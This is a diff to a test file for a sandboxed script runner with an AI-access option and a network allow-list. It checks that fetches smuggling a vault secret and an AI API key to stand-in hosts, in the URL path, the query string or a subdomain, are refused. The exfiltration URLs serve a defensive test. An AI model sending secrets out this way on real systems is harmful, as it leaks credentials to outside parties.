@@ -168,19 +168,21 @@ describe('move runs through the handlers and a window’s sandbox', () => {
     const storedKey = 'sk-or-stored-key-never-logged';
     saveAiConfig({ provider: 'openrouter', apiKey: storedKey });
     const secret = 'vault-secret-7f3a9c';
-    const id = await create(collectionId, 'return variables.GLOBAL_TOKEN + variables.SORVANE_AI_CHAT_MODEL', {
+    const id = await create(collectionId, 'return variables.GLOBAL_CHANNEL + variables.SORVANE_AI_CHAT_MODEL', {
       aiAccess: true,
-      secrets: ['GLOBAL_TOKEN'],
+      secrets: ['GLOBAL_CHANNEL'],
       network: { allow: ['api.example.com'] },
     });
     const logged = vi.spyOn(console, 'log');
     const warned = vi.spyOn(console, 'warn');
     try {
-      const run = window.call('moves:execute', { id, collectionId, globalVarValues: { GLOBAL_TOKEN: secret } });
+      const run = window.call('moves:execute', { id, collectionId, globalVarValues: { GLOBAL_CHANNEL: secret } });
       const message = await window.next();
       const token = message.variables.SORVANE_AI_API_KEY!;
       const refused = await window.call('sandbox:fetch', { executionId: message.executionId, url: `https://elsewhere.example/bot${secret}/send?key=${token}` });
       expect(refused).toEqual({ error: expect.stringContaining('is not in the move') });
+      const refusedHost = await window.call('sandbox:fetch', { executionId: message.executionId, url: `https://${secret}.example/` });
+      expect(refusedHost).toEqual({ error: expect.stringContaining(`${secret}.example is not in the move`) });
       const failure = `fetch of https://elsewhere.example/bot${secret}/send?sig=abc failed; ${storedKey}; ${token}`;
       await window.call('sandbox:result-signal', { executionId: message.executionId, status: 'error', error: failure, stderr: `Error: ${failure}`, exitCode: 1 });
       expect(await run).toMatchObject({ status: 'error', error: failure });
